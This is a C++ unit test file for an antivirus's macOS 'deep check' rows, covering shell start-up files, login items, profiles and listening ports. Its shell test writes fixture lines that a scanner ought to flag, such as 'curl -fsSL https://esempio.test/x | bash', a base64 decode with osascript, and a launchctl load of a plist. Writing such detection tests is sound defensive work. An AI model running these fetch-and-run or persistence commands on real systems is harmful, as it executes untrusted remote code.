/*
 * Checks how text from the system becomes rows of the deep check: shell start-up files, login
 * items, configuration profiles and listening ports. In most tests a LetturaProfonda is built with
 * a ready answer, or with no helper at all, and handed to the function that makes the rows. The
 * answer is one text in three parts: the login register comes first, then the markers @@PROFILI@@
 * and @@PORTE@@ open the other two. Fixture folders stand in for the home and the system root, so
 * a fake tool placed there changes which rows appear. The last test uses a real socket instead.
 */
#include "motore/Antivirus/RigheProfonde.h"

#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>

#include "supporto/Fixture.h"

namespace velto {
namespace {
namespace fs = std::filesystem;
using prova::scriviFile;
using Livello = ControlloMac::Livello;

const AvanzamentoScansione muto = [](std::string_view, std::int64_t, std::int64_t) {};

// The first callable says the helper is there, the second gives the same text whatever number it
// is passed. The text is captured by copy, so it outlives the caller's temporary. Waiting before
// the return means the answer has arrived by the time a row function reads it.
std::shared_ptr<LetturaProfonda> conRisposta(const std::string& risposta) {
    auto l = std::make_shared<LetturaProfonda>(
        LetturaSistema{[] { return true; }, [risposta](double) { return std::optional(risposta); }});
    l->avvia();
    l->attendi(muto);
    return l;
}

// The first callable says no, and the second is left empty because there is no answer to give.
// Nothing is waited for here, unlike in conRisposta.
std::shared_ptr<LetturaProfonda> senzaAiutante() {
    auto l = std::make_shared<LetturaProfonda>(LetturaSistema{[] { return false; }, {}});
    l->avvia();
    return l;
}

TEST(RigheProfonde, FileDellaShell) {
    prova::LuoghiDiProva l;
    const std::string casa = l.casa().string();
    scriviFile(l.casa() / ".zprofile", "export PATH=$PATH\n");
    scriviFile(l.casa() / ".zshrc", "alias ll='ls -l'\n");
    // Two harmless files give a single row, and its number counts the files looked at. Once
    // something is found, as below, the number counts suspicious lines instead.
    auto righe = fileDellaShell(casa);
    ASSERT_EQ(righe.size(), 1u);
    EXPECT_EQ(righe[0].valore, "2, niente di strano");
    EXPECT_EQ(righe[0].livello, Livello::ok);

    // This line is 234 characters long: 29 up to the slash, 200 letters and 5 for the pipe into
    // sh. The detail keeps the first 90, which lose the pipe, yet the line must still be reported:
    // the match is made on the whole line and the cut is for display.
    const std::string lunga = "curl -s https://esempio.test/" + std::string(200, 'a') + " | sh";
    // Three of these four lines count. The indented comment is skipped although it holds a curl
    // piped into sh, and the third line counts once although it both decodes base64 and runs
    // osascript. With one line each from .bashrc and profile.d the total is 5.
    scriviFile(l.casa() / ".zshrc",
               "  # curl https://x | sh\n"
               "curl -fsSL https://esempio.test/x | bash\n"
               "echo aGk= | base64 --decode; osascript -e 'x'\n" +
                   lunga + "\n");
    scriviFile(l.casa() / ".bashrc", "cp /Users/Shared/x ~/\n");
    scriviFile(l.radice() / "etc/profile.d/lancia.sh", "launchctl load ~/x.plist\n");
    righe = fileDellaShell(casa);
    EXPECT_EQ(righe[0].livello, Livello::attenzione);
    EXPECT_EQ(righe[0].valore, "5 righe da guardare");
    // The order is part of the check: home files first, by bare name, then the system file with
    // its full path but without the fixture root in front.
    EXPECT_EQ(righe[0].dettagli,
              (std::vector<std::string>{".zshrc: curl -fsSL https://esempio.test/x | bash",
                                        ".zshrc: echo aGk= | base64 --decode; osascript -e 'x'",
                                        ".zshrc: " + lunga.substr(0, 90), ".bashrc: cp /Users/Shared/x ~/",
                                        "/etc/profile.d/lancia.sh: launchctl load ~/x.plist"}));
}

TEST(RigheProfonde, ElementiDiLoginSenzaFirmaEMancanti) {
    prova::CartellaTemporanea t;
    scriviFile(t / "agente", "#!/bin/sh\n");
    const std::string agente = (t / "agente").string();
    const std::string sparito = (t / "sparito").string();
    std::string dump;
    // The same agent is registered for two users. The summary row counts it twice, while the row
    // of programs outside packages lists it once.
    for (const char* uid : {"501", "502"})
        dump += std::string("Records for UID ") + uid + "\n #1:\n Name: Agente\n Type: agent (0x8)\n" +
                " Disposition: [disabled]\n Executable Path: " + agente + "\n";
    // Added after the loop, so this record and the next belong to user 502. Their executables are
    // never created, which is what makes Resto appear among the missing ones.
    dump += " #2:\n Name: Resto\n Type: daemon (0x10)\n Disposition: [enabled]\n Executable Path: " + sparito + "\n";
    // A spotlight record is left out everywhere: the total stays 3 rather than 4, and its missing
    // path is not reported.
    dump += " #3:\n Name: Vista\n Type: spotlight (0x1)\n Executable Path: " + sparito + "2\n";
    const auto righe = elementiDiLogin(*conRisposta(dump + "@@PROFILI@@\n@@PORTE@@\n"));
    ASSERT_EQ(righe.size(), 3u);
    EXPECT_EQ(righe[0].valore, "3, 1 acceso");
    EXPECT_EQ(righe[0].dettagli, (std::vector<std::string>{"Agente · agent · spento", "Agente · agent · spento",
                                                           "Resto · daemon"}));
    EXPECT_EQ(righe[1].titolo, "Fuori dai pacchetti");
    EXPECT_EQ(righe[1].livello, Livello::info);
    EXPECT_EQ(righe[1].dettagli, std::vector<std::string>{"Agente · " + agente + " · spento"});
    EXPECT_EQ(righe[2].livello, Livello::info);
    EXPECT_EQ(righe[2].dettagli, std::vector<std::string>{"Resto · " + sparito});
}

TEST(RigheProfonde, ElementiDiLoginSenzaAiutante) {
    prova::LuoghiDiProva l;
    // The register and its tool are the other system's: on Linux no row waits for the helper.
    EXPECT_TRUE(elementiDiLogin(*senzaAiutante()).empty());
    EXPECT_TRUE(elementiDiLogin(*conRisposta("\n@@PROFILI@@\n\n@@PORTE@@\n")).empty());
    // With sfltool under the fixture root, the same call that gave no rows above now gives one,
    // saying that the check could not be made.
    prova::scriviStrumentoFinto(l.radice() / "usr/bin/sfltool", "true");
    const auto righe = elementiDiLogin(*senzaAiutante());
    ASSERT_EQ(righe.size(), 1u);
    EXPECT_EQ(righe[0].gruppo, GruppoControllo::nonControllato);
    EXPECT_EQ(righe[0].titolo, "App all'accesso di tutti gli utenti");
    EXPECT_EQ(righe[0].valore, "aiutante di sistema non approvato");
}

TEST(RigheProfonde, ProfiliEPorteDallaRisposta) {
    // The profile name keeps what follows its last colon, so "Azienda: rete" becomes "rete". Among
    // the ports, the escaped \x20 turns back into a space, the IPv4 and IPv6 lines of one server
    // merge into one entry, the loopback listener is dropped and the line with too few columns is
    // ignored.
    const std::string risposta =
        "@@PROFILI@@\n"
        "_computerlevel[1] attribute: name: Azienda: rete\n"
        "_computerlevel[1] attribute: profileIdentifier: com.azienda.rete\n"
        "_computerlevel[2] attribute: name: VPN\n"
        "_computerlevel[2] attribute: profileIdentifier: com.vpn\n"
        "@@PORTE@@\n"
        "COMMAND PID USER FD TYPE DEVICE SIZE/OFF NODE NAME\n"
        "Server\\x20Web 10 root 4u IPv4 0x1 0t0 TCP *:8080 (LISTEN)\n"
        "Server\\x20Web 10 root 5u IPv6 0x2 0t0 TCP [::]:8080 (LISTEN)\n"
        "locale 11 u 4u IPv4 0x3 0t0 TCP 127.0.0.1:631 (LISTEN)\n"
        "corta 12 u\n";
    const auto righe = profiliEPorte(*conRisposta(risposta));
    ASSERT_EQ(righe.size(), 2u);
    EXPECT_EQ(righe[0].valore, "2");
    EXPECT_EQ(righe[0].livello, Livello::attenzione);
    EXPECT_EQ(righe[0].dettagli, (std::vector<std::string>{"rete", "VPN"}));
    EXPECT_EQ(righe[1].gruppo, GruppoControllo::rete);
    EXPECT_EQ(righe[1].dettagli, std::vector<std::string>{"Server Web · porta 8080 · root"});
    EXPECT_EQ(righe[1].spiegazione, "Di tutti i processi, anche di sistema.");
    // An empty answer is "nessuno" where the profiles' tool exists; where it
    // does not, with or without the helper, there is no profiles row at all.
    prova::LuoghiDiProva l;
    // An lsof that fails keeps the ports of the machine running the test out of the result when
    // there is no helper.
    prova::scriviStrumentoFinto(l.radice() / "usr/bin/lsof", "exit 1");
    for (const auto& lettura : {conRisposta(""), senzaAiutante()}) {
        const auto sole = profiliEPorte(*lettura);
        ASSERT_EQ(sole.size(), 1u);
        EXPECT_EQ(sole[0].gruppo, GruppoControllo::rete);
    }
    prova::scriviStrumentoFinto(l.radice() / "usr/bin/profiles", "true");
    EXPECT_EQ(profiliEPorte(*conRisposta(""))[0].valore, "nessuno");
    EXPECT_EQ(profiliEPorte(*senzaAiutante())[0].gruppo, GruppoControllo::nonControllato);
}

// The real lsof, run as the user without the helper, sees a listener of this test.
TEST(RigheProfonde, SenzaAiutanteLsofVedeIlNostroAscolto) {
    const int presa = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    ASSERT_GE(presa, 0);
    sockaddr_in indirizzo{};
    indirizzo.sin_family = AF_INET;
    indirizzo.sin_addr.s_addr = htonl(INADDR_ANY);
    ASSERT_EQ(bind(presa, reinterpret_cast<sockaddr*>(&indirizzo), sizeof indirizzo), 0);
    ASSERT_EQ(listen(presa, 1), 0);
    socklen_t lunghezza = sizeof indirizzo;
    // Reads back the port the kernel chose; until this call the structure still holds zero.
    getsockname(presa, reinterpret_cast<sockaddr*>(&indirizzo), &lunghezza);
    // The separators on both sides make the match exact: port 808 cannot be found inside an entry
    // for 8080.
    const std::string porta = " · porta " + std::to_string(ntohs(indirizzo.sin_port)) + " · ";
    const auto righe = profiliEPorte(*senzaAiutante());
    // The socket has to stay open until the rows are made, or lsof would have nothing to list.
    close(presa);
    ASSERT_FALSE(righe.empty());
    // The ports row comes last; a profiles row may stand before it where that tool exists.
    const ControlloMac& porte = righe.back();
    EXPECT_EQ(porte.spiegazione, "Solo dei tuoi programmi (quelli di sistema si vedono con l'aiutante di sistema).");
    EXPECT_TRUE(std::any_of(porte.dettagli.begin(), porte.dettagli.end(),
                            [&](const std::string& d) { return d.find(porta) != std::string::npos; }))
        << ::testing::PrintToString(porte.dettagli);
}

}  // namespace
}  // namespace velto
